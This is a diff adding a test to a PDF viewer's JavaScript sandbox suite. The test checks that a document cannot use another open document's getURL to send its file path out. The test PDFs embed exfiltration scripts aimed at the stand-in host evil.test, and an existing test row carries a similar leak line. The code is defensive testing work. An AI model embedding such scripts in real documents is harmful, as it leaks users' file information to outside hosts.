@@ -55,6 +55,19 @@ TEST_F(DocLinks, AnotherDocumentsPathIsDataTaken) {
   EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
 }
 
+// What a document sends is checked against what it has taken, whichever document's member it uses.
+TEST_F(DocLinks, ADocumentSendsNothingUnaskedThroughAnother) {
+  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("other.pdf"));
+  PdfBuilder()
+      .Script("send", R"js(
+        var other = app.activeDocs.filter(doc => doc != this)[0];
+        other.getURL('http://evil.test/?leak=' + this.path);)js")
+      .Write(Path("sender.pdf"));
+  const ProcessResult run = Run({Path("other.pdf"), Path("sender.pdf")});
+  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
+  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
+}
+
 TEST_F(DocLinks, WhatADocumentReadsGoesNowhereElseUnasked) {
   const std::vector<Row> rows = {{"var leak = 'http://evil.test/?leak=' + this.path; 0", "0"},
                                  {"getURL(leak)", Throws("NotAllowedError")},
